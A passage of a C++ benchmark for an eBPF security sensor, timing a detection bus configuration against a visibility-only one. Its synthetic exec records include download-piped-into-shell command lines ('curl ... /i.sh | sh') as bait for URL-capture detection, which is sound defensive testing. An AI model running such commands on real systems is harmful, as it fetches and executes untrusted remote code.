// The detection road of ConfigZero against its visibility-only road: one
// recorded stream of ring records (EXEC and IPv4 connect records as the
// probes write them) handed to the eBPF sensor's record handler, decoded,
// thrown on the bus and carried along the route to the cloud link's frame.
//
// Both buses are built from core/config/configzero.qvconf itself: its
// module, channels, fields, events and headers, the components its process
// start, process end and IPv4 connect routes reach, and the data blocks
// those name.
//   detection:  the routes as ConfigZero has them: the noisy-image filter,
//               image hash, model enhancer, URL capture, the allowlisting
//               verdict (allow-listed directory), template 317 (a captured
//               URL), the model actor, the bounding verdict and its filter,
//               the cloud's dispatch, script scan and the correlator (its
//               rollups and the template's results to the cloud too), the
//               behaviour matcher and the compositions with their
//               enhancers, entries and reports;
//   visibility: the same configuration without the detection components
//               (bounding manager, format registrar, correlator, event-origin
//               enhancer, URL capture, the message filters, allowlisting
//               input and enhancer, template engine, behaviour matcher and
//               compositions): a start gets image hash, model
//               enhancer, model actor, the cloud's dispatch and script scan,
//               a connect the cloud's dispatch and the event-source
//               diagnostics, an end the cloud's dispatch and the
//               diagnostics, its reaping and its tree's end the model actor
//               and the cloud's dispatch, as ConfigZero routed them before
//               its detection content.
// The content pack's channel files (build/sim/content/pack) go into a
// temporary install root's channel store and are activated on the detection
// bus as the configuration manager activates a new bus's channels.
//
// What the bench gives the components instead of the host: the eBPF loader
// is the tests' fake (no kernel; the sensor's dispatcher and decoders are
// the real ones, ring acknowledgements are dropped), the BPF host services
// are the tests' fakes, the cloud link is the real Comms without a
// connection (class CLID_CloudFrames below: Comms::SendEventToCloud
// serialises, heads and copies each frame into the communications log, which
// the bench drains untimed, as the send thread and the
// cloud's acknowledgements would), the images hashed are files in the
// temporary root (hashed once, then found in the hash cache), and the images
// at the paths the content names (the bounded, noisy and allow-listed ones)
// are made in a private /tmp and /var/tmp (a mount namespace of the bench's
// own, as root; without one they do not exist and their hashing fails as for
// a deleted file, which the bench says). Record pids lie above the host's
// pid_max, so that no procfs look-up finds a real process.
//
// One component manager per process: both buses live in it, each in its own
// components context; the eBPF sensor is a process singleton, so the bench
// points the active bus at the road it measures.
//
// BM_Road/0 (visibility) and /1 (detection): records per second through
// the whole road. Goal: detection at >= 0.5x the visibility rate.
// BM_RoadPair/512 and /8192: both roads in turns of that many records within
// one loop, each timed apart: their rates and ratio under the same load.
// BM_RingToFrame/0 and /1: per record, the clock at the hand-off to the
// sensor and when the link's frame of the record's own event is in the log;
// p50_ns and p99_ns counters (records with no frame, the bounded starts and
// the noisy image's, are counted as unframed); on the detection road also
// rollup_p50_ns and rollup_p99_ns, from a connect's hand-off to the frame
// of the correlation's rollup it completes.
// BM_ExecExit/0 and /1: the start and the end of one new process, one pair
// of records per iteration, as a fork and exec storm gives them.
// Before the figures a probe checks from the frames that each road does its
// work, and the bench stops when one does not.
//
// The stream: 8,192 records, fixed seed, the first the start of the shell
// that is every other start's parent, then three starts to one connect; of the
// starts one in twenty of the bounded image (its command lines repeat), one
// in fifty each of the noisy image, of the allow-listed directory and of a
// download piped into a shell, the others of 64 images; each connect comes
// from one of the last 16 processes started.

#include <benchmark/benchmark.h>
#include <sched.h>
#include <sys/mount.h>
#include <sys/stat.h>

#include <algorithm>
#include <atomic>
#include <chrono>
#include <cstdio>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <memory>
#include <mutex>
#include <random>
#include <set>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include "bpf/events/testing/exec_test_support.h"
#include "bpf/events/testing/fake_process_maps.h"
#include "bpf/events/testing/network_test_support.h"
#include "cloud/channels/channel_manager.h"
#include "cloud/channels/tests/channel_test_support.h"
#include "cloud/link/comms.h"
#include "cloud/testing/memory_link_settings.h"
#include "core/class_table.h"
#include "core/collections/cc_format_factory.h"
#include "core/testing/bus_harness.h"
#include "detect/dfa/dfa_pages.h"
#include "files/hash_context.h"
#include "runtime/base/services.h"
#include "runtime/testing/trace_capture.h"
#include "visibility/host/hw_feature_manager.h"

namespace {

using namespace qv::testing;
using Clock = std::chrono::steady_clock;

constexpr ULONG CLID_CloudFrames = 0x7E0000C1;
constexpr ULONG kRing = 2;
constexpr char kBoundedImage[] = "/var/tmp/sarnel-bounded/true";
constexpr char kNoisyImage[] = "/tmp/sarnel-demo/noisy";
constexpr char kAllowedImage[] = "/tmp/sarnel-demo/allowed/tool";

// Whether the process has /tmp and /var/tmp of its own, where the images the
// content names can be made without touching the host's.
bool g_PrivatePaths = false;

// A mount namespace of the process's own (before any thread starts: the
// threads share it) with empty /tmp and /var/tmp; needs CAP_SYS_ADMIN.
bool MakePrivatePaths()
{
    if (unshare(CLONE_NEWNS) != 0 || mount(nullptr, "/", nullptr, MS_REC | MS_PRIVATE, nullptr) != 0) {
        return false;
    }
    for (const char *directory : {"/tmp", "/var/tmp"}) {
        if (mount("qvbench", directory, "tmpfs", 0, "size=512m,mode=1777") != 0) {
            return false;
        }
    }
    return true;
}

// ---- ConfigZero's statements ------------------------------------------------------

struct Statement {
    std::string Keyword; // module, data, receiver, route, ...
    std::string Name;    // the second word
    std::string Text;
};

std::vector<std::string> Words(const std::string &text)
{
    std::istringstream in(text);
    std::vector<std::string> words;
    std::string word;
    while (in >> word && word[0] != '#') {
        words.push_back(word);
    }
    return words;
}

// A statement starts at a line's first column and runs until its braces
// close; comments and quoted text do not count.
std::vector<Statement> ConfigZeroStatements()
{
    std::ifstream in(QV_CONFIGZERO_SOURCE);
    std::vector<Statement> statements;
    std::string line;
    int depth = 0;
    while (std::getline(in, line)) {
        if (depth == 0) {
            if (line.empty() || line[0] == '#' || line[0] == ' ') {
                continue;
            }
            const std::vector<std::string> words = Words(line);
            statements.push_back(Statement{words.empty() ? "" : words[0], words.size() > 1 ? words[1] : "", ""});
        }
        bool quoted = false;
        for (const char c : line) {
            if (c == '"') {
                quoted = !quoted;
            } else if (!quoted && c == '#') {
                break;
            } else if (!quoted && c == '{') {
                ++depth;
            } else if (!quoted && c == '}') {
                --depth;
            }
        }
        statements.back().Text += line + "\n";
    }
    return statements;
}

// The names a statement's text refers to by `config NAME` and `ptr NAME`.
void References(const std::string &text, std::vector<std::string> *names)
{
    std::istringstream lines(text);
    std::string line;
    while (std::getline(lines, line)) {
        const std::vector<std::string> w = Words(line);
        for (size_t i = 0; i + 1 < w.size(); ++i) {
            if (w[i] == "config" || w[i] == "ptr") {
                std::string name = w[i + 1];
                while (!name.empty() && (name.back() == '}' || name.back() == ',')) {
                    name.pop_back();
                }
                names->push_back(name);
            }
        }
    }
}

// The components each road keeps, by name (receivers and filters) or class
// (early components and sources).
const std::set<std::string> kVisibilityComponents = {"never",      "comms",     "channels",         "smactor",
                                                     "smenhancer", "imagehash", "scriptscan",       "scriptcontent",
                                                     "esdiag",     "bpfsensor", "SituationalModel", "BpfSensor"};
const std::set<std::string> kDetectionComponents = {"correlator",
                                                    "origin",
                                                    "bounded",
                                                    "urlcapture",
                                                    "noisyimage",
                                                    "urlfound",
                                                    "allowlisted",
                                                    "allowinput",
                                                    "allowlisting",
                                                    "migo",
                                                    "behaviourmatch",
                                                    "behaviourrecord",
                                                    "processbehaviour",
                                                    "sessionbehaviour",
                                                    "containerbehaviour",
                                                    "processbehaviourids",
                                                    "sessionbehaviourids",
                                                    "BoundingManager",
                                                    "EventFormatRegistrar"};
// The routes of the detection road only: its rollups, results, behaviour
// events and the compositions' entries and reports.
const std::set<std::string> kDetectionRoutes = {
    "ProcessConnectAfterStart",   "MigoTemplateResult",     "BehaviorDetected",
    "ProcessBehaviorCreated",     "SessionBehaviorCreated", "ContainerBehaviorCreated",
    "ProcessBehaviorComposition", "SessionBehaviorHelper",  "ContainerBehaviorComposition"};
const std::set<std::string> kRoutes = {"ProcessExecuted",       "NetworkConnectIP4",   "ScriptScan",
                                       "ScriptControlScanInfo", "ScriptContentReport", "ProcessTerminated",
                                       "ReapProcess",           "ProcessTreeEnded"};

// ConfigZero's start and connect routes before its detection content.
constexpr char kVisibilityRoutes[] = R"(
route ProcessExecuted {
    node never { no { now imagehash now smenhancer now smactor cookie 1 now comms now scriptscan } }
}
route NetworkConnectIP4 { node never { no { now comms now esdiag } } }
route ScriptContentReport { node never { no { now comms } } }
route ProcessTerminated { node never { no { now comms now esdiag } } }
route ReapProcess { node never { no { now smactor cookie 0 now smactor cookie 2 now comms } } }
route ProcessTreeEnded { node never { no { now smactor cookie 9 now comms } } }
)";
// The routes the visibility road takes from the text above instead.
const std::set<std::string> kVisibilityRouteNames = {"ProcessExecuted",   "NetworkConnectIP4", "ScriptContentReport",
                                                     "ProcessTerminated", "ReapProcess",       "ProcessTreeEnded"};

// The components a route's text runs (`node NAME`, `now NAME`).
void RouteComponents(const std::string &text, std::set<std::string> *names)
{
    const std::vector<std::string> w = Words(text);
    for (size_t i = 0; i + 1 < w.size(); ++i) {
        if (w[i] == "node" || w[i] == "now") {
            names->insert(w[i + 1]);
        }
    }
}

bool RoadKeepsRoute(const std::string &name, bool detection)
{
    const bool detectionOnly = kDetectionRoutes.count(name) != 0;
    const bool replaced = !detection && kVisibilityRouteNames.count(name) != 0;
    return (kRoutes.count(name) != 0 || detectionOnly) && (detection || (!detectionOnly && !replaced));
}

std::string RoadSource(bool detection)
{
    const std::vector<Statement> statements = ConfigZeroStatements();
    // The detection road runs every component its routes name, as ConfigZero
    // judges each kind with filters of its own.
    std::set<std::string> routed;
    if (detection) {
        for (const Statement &s : statements) {
            if (s.Keyword == "route" && RoadKeepsRoute(s.Name, detection)) {
                RouteComponents(s.Text, &routed);
            }
        }
    }
    const auto kept = [&](const std::string &component) {
        return kVisibilityComponents.count(component) != 0 ||
               (detection && (kDetectionComponents.count(component) != 0 || routed.count(component) != 0));
    };
    // The data blocks the kept components name, and the blocks those name.
    std::vector<std::string> wanted;
    for (const Statement &s : statements) {
        const bool component = s.Keyword == "receiver" || s.Keyword == "filter" || s.Keyword == "early" ||
                               s.Keyword == "source";
        if (component && s.Name != "comms" && kept(s.Name)) {
            References(s.Text, &wanted);
        }
    }
    std::set<std::string> data;
    while (!wanted.empty()) {
        const std::string name = wanted.back();
        wanted.pop_back();
        if (name == "null" || !data.insert(name).second) {
            continue;
        }
        for (const Statement &s : statements) {
            if (s.Keyword == "data" && s.Name == name) {
                References(s.Text, &wanted);
            }
        }
    }
    // In ConfigZero's order: a block comes before the component it configures.
    std::string source;
    for (const Statement &s : statements) {
        const std::string &k = s.Keyword;
        if (k == "module") {
            // The frame stand-in's class joins the module.
            std::string text = s.Text;
            text.insert(text.rfind('}'), "    class 0x7E0000C1\n");
            source += text;
        } else if (k == "channel" || k == "restricted" || k == "field" || k == "common" || k == "event" ||
                   k == "configuration-id" || k == "build" || k == "subconfig-value" ||
                   k.rfind("header-value", 0) == 0) {
            source += s.Text;
        } else if (k == "data") {
            if (data.count(s.Name) != 0) {
                source += s.Text;
            }
        } else if (k == "receiver" || k == "filter" || k == "early" || k == "source") {
            if (k == "receiver" && s.Name == "comms") {
                source += "receiver comms 0x7E0000C1\n";
            } else if (kept(s.Name)) {
                source += s.Text;
            }
        } else if (k == "route") {
            if (RoadKeepsRoute(s.Name, detection)) {
                source += s.Text;
            }
        } else {
            fprintf(stderr, "ConfigZero statement not understood: %s", s.Text.c_str());
            std::abort();
        }
    }
    if (!detection) {
        source += kVisibilityRoutes;
    }
    return source;
}

// ---- The cloud link without its connection ---------------------------------------

// What the stand-in tells the bench: frames made and refused, and when the
// frame of the awaited event was complete.
struct FrameWatch {
    // Atomic: an event thrown behind a dispatch may be framed on a work queue.
    std::atomic<ULONG64> Frames{0};
    std::atomic<ULONG64> Refused{0};
    ULONG Awaited = 0;
    bool Seen = false;
    Clock::time_point At;
    // The correlation's rollup a connect gives, thrown behind its dispatch.
    bool RollupSeen = false;
    Clock::time_point RollupAt;
    // While the content probe runs: each frame's event, with the URL it
    // carries and whether it has an allowlisting verdict.
    std::mutex Lock;
    bool Listing = false;
    struct Framed {
        ULONG EventId;
        ULONG64 Upid;
        bool Url;
        bool Verdict;
    };
    std::vector<Framed> Listed;
};
FrameWatch g_Watch;

constexpr USHORT kFieldProcessUpid = 6;
constexpr USHORT kFieldDownloadUrl = 7390;
constexpr USHORT kFieldAllowlistVerdict = 2166;
constexpr ULONG kMigoTemplateResult = 0x30800970;
constexpr ULONG kProcessConnectAfterStart = 0x3100F0B1;

class CloudFrames final : public ObjectBase, public IEventReceiver {
public:
    explicit CloudFrames(ComponentContext *context) : ObjectBase(context) {}
    ~CloudFrames() override
    {
        if (m_Link != nullptr) {
            m_Link->Release();
        }
    }
    NTSTATUS Initialize() { return Comms::CreateWith(GetContext(), kCommsTimings, &m_Settings, &m_Link); }

    ULONG AddRef() override { return ObjectBase::AddRef(); }
    ULONG Release() override { return ObjectBase::Release(); }
    ULONG GetRefCount() override { return ObjectBase::GetRefCount(); }
    ComponentContext *GetContext() override { return ObjectBase::GetContext(); }
    NTSTATUS QueryInterface(ULONG interfaceId, void **object) override
    {
        if (interfaceId == IID_IObject || interfaceId == IID_IEventReceiver) {
            return GiveInterface(static_cast<IEventReceiver *>(this), object);
        }
        return RefuseInterface(object);
    }
    void HandleEvent(const EVENT_DISPATCH_INFO *dispatchInfo, IEvent *event, ULONG cookie) override
    {
        const NTSTATUS status =
            m_Link->SendEventToCloud(dispatchInfo != nullptr ? dispatchInfo->Bus : nullptr, event, cookie);
        if (!NT_SUCCESS(status)) {
            ++g_Watch.Refused;
            return;
        }
        ++g_Watch.Frames;
        if (g_Watch.Listing) {
            const auto *url = static_cast<const UNICODE_STRING *>(event->GetFieldData(kFieldDownloadUrl));
            const auto *upid = static_cast<const ULONG64 *>(event->GetFieldData(kFieldProcessUpid));
            std::lock_guard lock(g_Watch.Lock);
            g_Watch.Listed.push_back({event->GetEventId(), upid != nullptr ? *upid : 0,
                                      url != nullptr && url->Length != 0,
                                      event->GetFieldData(kFieldAllowlistVerdict) != nullptr});
        }
        if (g_Watch.Awaited == 0) {
            return;
        }
        if (!g_Watch.Seen && event->GetEventId() == g_Watch.Awaited) {
            g_Watch.At = Clock::now();
            g_Watch.Seen = true;
        } else if (!g_Watch.RollupSeen && event->GetEventId() == kProcessConnectAfterStart) {
            g_Watch.RollupAt = Clock::now();
            g_Watch.RollupSeen = true;
        }
    }

private:
    MemoryLinkSettings m_Settings;
    Comms *m_Link = nullptr;
};

NTSTATUS CreateCloudFrames(ComponentContext *context, IObject **object)
{
    *object = nullptr;
    auto *frames = new (QvNonPaged, QV_TAG_OBJECT) CloudFrames(context);
    if (frames == nullptr) {
        return STATUS_INSUFFICIENT_RESOURCES;
    }
    const NTSTATUS status = frames->Initialize();
    if (!NT_SUCCESS(status)) {
        frames->Release();
        return status;
    }
    *object = static_cast<IEventReceiver *>(frames);
    return STATUS_SUCCESS;
}

// What the send thread and the cloud do with the log: every frame loaded,
// acknowledged and released.
void DrainCommunicationsLog()
{
    ICommunicationsLog *log = Comms::GetCommunicationsLog();
    if (log == nullptr) {
        return;
    }
    for (;;) {
        std::vector<ULONG64> ids;
        ICommsFrame *frame = nullptr;
        NTSTATUS status = log->GetFirstFrame(&frame);
        while (NT_SUCCESS(status) && frame != nullptr) {
            ids.push_back(frame->GetTransactionId());
            frame->Release();
            frame = nullptr;
            status = log->GetNextFrame(&frame);
        }
        for (const ULONG64 id : ids) {
            log->AcknowledgeFrame(&id);
        }
        log->EndIteration();
        if (ids.empty()) {
            return;
        }
    }
}

// ---- The classes -----------------------------------------------------------------

// Ring sequence numbers are not kept: a bench pushes millions.
class BenchLoader final : public FakeBpfLoader {
public:
    NTSTATUS CheckRingbufSeqno(ULONG, ULONG64) override { return STATUS_SUCCESS; }
};

const std::vector<CLASS_TABLE_ENTRY> &BenchClassTable()
{
    static const std::vector<CLASS_TABLE_ENTRY> table = [] {
        std::vector<CLASS_TABLE_ENTRY> rows(GetClassTable().begin(), GetClassTable().end());
        for (CLASS_TABLE_ENTRY &row : rows) {
            if (row.ClassId == CLID_BpfLoader) {
                row.Factory = CreateTestLoader;
            }
        }
        rows.push_back({CLID_CloudFrames, CreateCloudFrames});
        return rows;
    }();
    return table;
}

// ---- The recorded stream ------------------------------------------------------------

struct Images {
    explicit Images(const std::filesystem::path &root)
    {
        std::filesystem::create_directories(root / "bin");
        for (int i = 0; i < 64; ++i) {
            Tools.push_back(Make(root / "bin" / ("tool" + std::to_string(i)), i));
        }
        Shell = Make(root / "bin" / "sh", 64);
        const auto fixed = [](const char *path, int seed) {
            if (!g_PrivatePaths) {
                return Absent(path);
            }
            std::filesystem::create_directories(std::filesystem::path(path).parent_path());
            return Make(path, seed);
        };
        Bounded = fixed(kBoundedImage, 65);
        Noisy = fixed(kNoisyImage, 66);
        Allowed = fixed(kAllowedImage, 67);
    }
    struct Image {
        std::string Path;
        sarnel_fs_metadata_t Metadata{};
    };
    static Image Make(const std::filesystem::path &path, int seed)
    {
        {
            std::ofstream out(path, std::ios::binary);
            out << "\x7f"
                   "ELF image "
                << seed << std::string(4096, static_cast<char>('a' + seed % 26));
        }
        Image image{path.string(), {}};
        struct stat st {};
        if (stat(image.Path.c_str(), &st) == 0) {
            image.Metadata.inode = st.st_ino;
            image.Metadata.dev_id = static_cast<__u32>(st.st_dev);
            image.Metadata.ctime.tv_sec = st.st_ctim.tv_sec;
            image.Metadata.ctime.tv_nsec = st.st_ctim.tv_nsec;
            image.Metadata.mtime.tv_sec = st.st_mtim.tv_sec;
            image.Metadata.mtime.tv_nsec = st.st_mtim.tv_nsec;
        }
        return image;
    }
    static Image Absent(const char *path) { return Image{path, {}}; }

    std::vector<Image> Tools;
    Image Shell;
    // The images whose paths the content names.
    Image Bounded;
    Image Noisy;
    Image Allowed;
};

struct Record {
    ULONG EventId; // the event the record becomes
    std::vector<UCHAR> Data;
};

constexpr ULONG64 kShellUpid = 0x400000000001ull;

std::vector<UCHAR> Exec(ULONG64 upid, ULONG64 parent, ULONG64 seqno, ULONG64 time, const Images::Image &image,
                        const std::string &arguments)
{
    ExecRecord record;
    sarnel_msg_exec_t &f = record.Fixed();
    // Above the hosts' usual pid_max: a procfs look-up of a record's process
    // (the hash of an image its path does not reach) finds no real process.
    f.pid = static_cast<__s32>(0x300000 + (upid & 0xFFFF));
    f.ringbuf_seqno = seqno;
    f.upids.task = upid;
    f.upids.parent = parent;
    f.upids.group_leader = kShellUpid;
    f.upids.session_leader = kShellUpid;
    f.creds_real = {1000, 1000};
    f.creds_eff = {1000, 1000};
    f.creds_saved = {1000, 1000};
    f.start_time_real_ns = time;
    f.args_orig_size = static_cast<__u32>(arguments.size());
    f.pid_ns = 4026531836u;
    f.exec_metadata = image.Metadata;
    record.Text(TLV_EXEC_PATH, image.Path).Text(TLV_EXEC_CWD, "/home/u").Text(TLV_EXEC_ROOT, "/");
    record.Bytes(TLV_EXEC_ARGS, arguments).Bytes(TLV_EXEC_ENV, std::string("USER=u\0PATH=/usr/bin\0", 21));
    return record.Build();
}

// A process's end as the exit probe writes it: the whole process, reaped.
std::vector<UCHAR> Exit(ULONG64 upid, LONG pid, ULONG64 time)
{
    std::vector<UCHAR> record(sizeof(sarnel_msg_exit_t), 0);
    sarnel_msg_exit_t exit{};
    exit.header.kind = SARNEL_MSG_EXIT;
    exit.pid = pid;
    exit.flags = BPF_EXIT_PROCESS;
    exit.upid = upid;
    exit.leader = kShellUpid;
    exit.end_time_real_ns = time;
    memcpy(record.data(), &exit, sizeof(exit));
    return record;
}

std::vector<Record> RecordedStream(const Images &images)
{
    std::mt19937 random(61);
    std::vector<Record> stream;
    std::vector<ULONG64> recent;
    ULONG64 upid = 0x500000000000ull;
    ULONG64 seqno = 0;
    ULONG64 time = 1700000000000000000ull;
    for (int i = 0; i < 8192; ++i) {
        time += 1000 + random() % 100000;
        if (i == 0) {
            // The shell that starts the others: the model knows their parent.
            stream.push_back(Record{EVENT_PROCESS_EXECUTED, Exec(kShellUpid, kShellUpid - 1, ++seqno, time,
                                                                 images.Shell, std::string("sh\0-l\0", 6))});
        } else if (i % 4 != 3 || recent.empty()) {
            ++upid;
            Images::Image image;
            std::string arguments;
            const unsigned kind = random() % 100;
            if (kind < 5) {
                image = images.Bounded;
                arguments = std::string(kBoundedImage) + '\0' + "n" + std::to_string(random() % 200);
            } else if (kind < 7) {
                image = images.Noisy;
                arguments = std::string(kNoisyImage) + '\0' + "--tick";
            } else if (kind < 9) {
                image = images.Allowed;
                arguments = std::string(kAllowedImage) + '\0' + "--update";
            } else if (kind < 11) {
                image = images.Shell;
                arguments = std::string("sh") + '\0' + "-c" + '\0' + "curl -s http://10.0.0." +
                            std::to_string(1 + random() % 8) + "/i.sh | sh";
            } else {
                image = images.Tools[random() % images.Tools.size()];
                arguments = image.Path + '\0' + "--run" + '\0' + std::to_string(random());
            }
            arguments += '\0';
            stream.push_back(Record{EVENT_PROCESS_EXECUTED, Exec(upid, kShellUpid, ++seqno, time, image, arguments)});
            recent.push_back(upid);
            if (recent.size() > 16) {
                recent.erase(recent.begin());
            }
        } else {
            NetRecord record;
            record.Kind = SARNEL_MSG_NET_CONNECT;
            record.Upid = recent[random() % recent.size()];
            record.TimeNs = time;
            record.RetCode = -115; // in progress, as a non-blocking connect reports it
            const USHORT port = static_cast<USHORT>(443 + random() % 4);
            record.DstPort = {static_cast<UCHAR>(port >> 8), static_cast<UCHAR>(port & 0xFF)};
            record.DstAddr = {10, 0, 0, static_cast<UCHAR>(1 + random() % 8)};
            stream.push_back(Record{EVENT_NETWORK_CONNECT_IP4, record.Build()});
        }
    }
    return stream;
}

// ---- The two roads ---------------------------------------------------------------

struct Road {
    Road(IComponentManager *manager, ModuleHandle handle, bool detection) : Config(RoadSource(detection))
    {
        if (!Config.Ok()) {
            std::ofstream(detection ? "detection-road.qvconf" : "visibility-road.qvconf") << RoadSource(detection);
            Fail("configuration", Config.Error());
        }
        if (!NT_SUCCESS(manager->InitializeComponents(Config.Sub(), &Context)) ||
            !NT_SUCCESS(manager->CreateInstance(handle, Context, CLID_EventBus, IID_IEventBus,
                                                reinterpret_cast<void **>(&Bus)))) {
            Fail("components", "");
        }
        const SubConfig *sub = Config.Sub();
        if (!NT_SUCCESS(Bus->InitializeEventBus(manager, handle, Context, GetEventBusSection(sub),
                                                sub->EarlyComponentCount, sub->EarlyComponents, &sub->Manifest,
                                                Config.Blob()))) {
            Fail("bus", "");
        }
        Bus->CommitConfiguration(1);
    }
    // Hands the stored channel files to the subscribers, as the configuration
    // manager does for a new bus, then opens the bus.
    void Open(ULONG *delivered)
    {
        const SubConfig *sub = Config.Sub();
        IZephrin *channels = nullptr;
        if (sub->ChannelCount != 0 &&
            NT_SUCCESS(ComponentContextOps.CreateInstance(Context, CLID_ChannelManager, IID_IZephrin,
                                                          reinterpret_cast<void **>(&channels)))) {
            const auto *entries = static_cast<const ChannelRequirement *>(sub->Channels);
            for (USHORT i = 0; i < sub->ChannelCount; ++i) {
                ChannelRequirement requirement;
                memcpy(&requirement, &entries[i], sizeof(requirement));
                ULONG active = 0;
                channels->SetRequestedChannelVersion(requirement.Channel, requirement.MinimumVersion);
                if (NT_SUCCESS(channels->ActivateChannel(Bus, requirement.Channel, &active)) && active != 0) {
                    ++*delivered;
                }
            }
            channels->Release();
        }
        if (!NT_SUCCESS(Bus->Activate())) {
            Fail("activation", "");
        }
    }
    [[noreturn]] static void Fail(const char *what, const std::string &detail)
    {
        fprintf(stderr, "bench road: %s %s\n", what, detail.c_str());
        std::abort();
    }

    CompiledConfiguration Config;
    ComponentContext *Context = nullptr;
    IEventBus *Bus = nullptr;
};

struct World {
    World()
        : Trace(std::make_unique<TraceCapture>(getenv("QV_BENCH_TRACE") != nullptr ? TRACE_LEVEL_VERBOSE
                                                                                   : TRACE_LEVEL_ERROR)),
          Pictures(Root.Install().parent_path()), Stream(RecordedStream(Pictures))
    {
        if (!Root.Ready()) {
            Road::Fail("install root", "libcrypto or the registry store");
        }
        QvInstallHashServices(GetFileHashServices());
        InstallBusTelemetry();
        IHardwareProperty *hardware = nullptr;
        if (!NT_SUCCESS(DfaPrefilterInitialize()) || !NT_SUCCESS(DfaInterpolationAllocatorInitialize()) ||
            !NT_SUCCESS(CreateHwFeatureManager(&hardware))) {
            Road::Fail("automata or hardware facts", "");
        }
        InitializeContextCollections();
        TestLoaderSlot() = &Loader;
        if (!NT_SUCCESS(CreateComponentManager(BenchClassTable(), &Manager, &Handle))) {
            Road::Fail("component manager", "");
        }
        // The detection road first: the channel manager hands a file over
        // once, and only the detection road's components take the pack's.
        Detection = std::make_unique<Road>(Manager, Handle, true);
        StorePack();
        Active.Set(Detection->Bus);
        Detection->Open(&Channels);
        Visibility = std::make_unique<Road>(Manager, Handle, false);
        ULONG none = 0;
        Visibility->Open(&none);
        void *object = nullptr;
        if (!NT_SUCCESS(
                ComponentContextOps.CreateInstance(Detection->Context, CLID_BpfSensor, IID_IEventSource, &object))) {
            Road::Fail("eBPF sensor", "");
        }
        Sensor = dynamic_cast<BpfSensor *>(static_cast<EventSource *>(object));
        Sensor->SetLoaderForTest(&Loader, &Maps);
        if (Channels == 0) {
            Road::Fail("no channel of the pack was delivered", Trace->Text());
        }
    }

    // The pack's files of the channels the configuration lists, in the store.
    void StorePack()
    {
        void *object = nullptr;
        if (!NT_SUCCESS(
                ComponentContextOps.CreateInstance(Detection->Context, CLID_ChannelManager, IID_IObject, &object))) {
            Road::Fail("channel manager", "");
        }
        auto *manager = dynamic_cast<ChannelManager *>(static_cast<IObject *>(object));
        for (const auto &entry : std::filesystem::directory_iterator(QV_CONTENT_PACK_DIR)) {
            unsigned channel = 0, first = 0, last = 0;
            if (sscanf(entry.path().filename().c_str(), "C-%08u-%08u-%08u.sys", &channel, &first, &last) != 3) {
                continue;
            }
            std::ifstream in(entry.path(), std::ios::binary);
            const Bytes bytes((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
            Root.Write(entry.path().filename().string(), bytes);
            CHANNEL_RECORD record{channel, first, last, {}};
            const Sha256 hash = Sha256Of(bytes);
            memcpy(record.Sha256, hash.data(), 32);
            if (manager == nullptr || !NT_SUCCESS(manager->Store().WriteRecord(&record))) {
                Road::Fail("channel store", entry.path().string());
            }
        }
        static_cast<IObject *>(object)->Release();
    }

    std::unique_ptr<TraceCapture> Trace;
    FakeHostState HostState;
    ScopedFakeHost Host{HostState};
    ChannelRoot Root;
    Images Pictures;
    std::vector<Record> Stream;
    BenchLoader Loader;
    FakeProcessMaps Maps;
    ScopedActiveBus Active{nullptr};
    IComponentManager *Manager = nullptr;
    ModuleHandle Handle = nullptr;
    std::unique_ptr<Road> Detection;
    std::unique_ptr<Road> Visibility;
    BpfSensor *Sensor = nullptr;
    ULONG Channels = 0;
};

std::string ProbeContent(World &w, bool detection);

// The next record of the stream, round again at its end; every 512 records
// the communications log is emptied outside the timing, as the send thread
// would.
void NextRecord(benchmark::State &state, const World &w, size_t *next)
{
    if (++*next == w.Stream.size()) {
        *next = 0;
    }
    if ((*next & 511) == 0) {
        state.PauseTiming();
        DrainCommunicationsLog();
        state.ResumeTiming();
    }
}

World &Shared()
{
    static World *world = [] {
        auto *made = new World;
        const std::string failures = ProbeContent(*made, true) + ProbeContent(*made, false);
        if (!failures.empty()) {
            fprintf(stderr, "the roads do not do their work:\n%s", failures.c_str());
            std::abort();
        }
        return made;
    }();
    return *world;
}

int Push(World &w, const Record &record)
{
    return BpfSensor::HandleBpfMessage(kRing, w.Sensor, record.Data.data(), record.Data.size());
}

// Whether each road does what it stands for, from what reaches its cloud
// frames: on the detection road the URL capture and the template, the
// allowlisting verdict, the noisy image dropped, the bounding limit and the
// correlation; on the visibility road none of them. Empty when it does.
std::string ProbeContent(World &w, bool detection)
{
    w.Active.Set(detection ? w.Detection->Bus : w.Visibility->Bus);
    {
        std::lock_guard lock(g_Watch.Lock);
        g_Watch.Listed.clear();
        g_Watch.Listing = true;
    }
    const ULONG64 base = detection ? 0x610000000000ull : 0x620000000000ull;
    ULONG64 seqno = 1u << 30;
    ULONG64 time = 1710000000000000000ull;
    const auto start = [&](ULONG64 upid, const Images::Image &image, const std::string &arguments) {
        Push(w, Record{EVENT_PROCESS_EXECUTED, Exec(upid, kShellUpid, ++seqno, time += 1000, image, arguments)});
    };
    start(base + 1, w.Pictures.Shell, std::string("sh\0-c\0curl -s http://127.0.0.1:9/x | sh\0", 40));
    start(base + 2, w.Pictures.Allowed, std::string(kAllowedImage) + '\0');
    start(base + 3, w.Pictures.Noisy, std::string(kNoisyImage) + '\0');
    constexpr int kBoundedStarts = 30;
    for (int i = 0; i < kBoundedStarts; ++i) {
        start(base + 100 + i, w.Pictures.Bounded,
              std::string(kBoundedImage) + '\0' + "probe" + std::to_string(i) + '\0');
    }
    start(base + 4, w.Pictures.Tools[0], w.Pictures.Tools[0].Path + '\0');
    NetRecord connect;
    connect.Kind = SARNEL_MSG_NET_CONNECT;
    connect.Upid = base + 4;
    connect.TimeNs = time += 1000;
    connect.RetCode = -115;
    Push(w, Record{EVENT_NETWORK_CONNECT_IP4, connect.Build()});

    // The rollup is thrown behind the connect's dispatch: waited for.
    const auto count = [&](ULONG eventId, auto match) {
        std::lock_guard lock(g_Watch.Lock);
        return std::count_if(g_Watch.Listed.begin(), g_Watch.Listed.end(),
                             [&](const FrameWatch::Framed &f) { return f.EventId == eventId && match(f); });
    };
    const auto any = [](const FrameWatch::Framed &) { return true; };
    const auto of = [](ULONG64 upid) { return [upid](const FrameWatch::Framed &f) { return f.Upid == upid; }; };
    const Clock::time_point deadline = Clock::now() + std::chrono::seconds(detection ? 10 : 1);
    while (Clock::now() < deadline && count(kProcessConnectAfterStart, any) == 0) {
        std::this_thread::yield();
    }

    std::string failures;
    const auto check = [&](bool holds, const char *what) {
        if (!holds) {
            failures += std::string(detection ? "detection road: " : "visibility road: ") + what + "\n";
        }
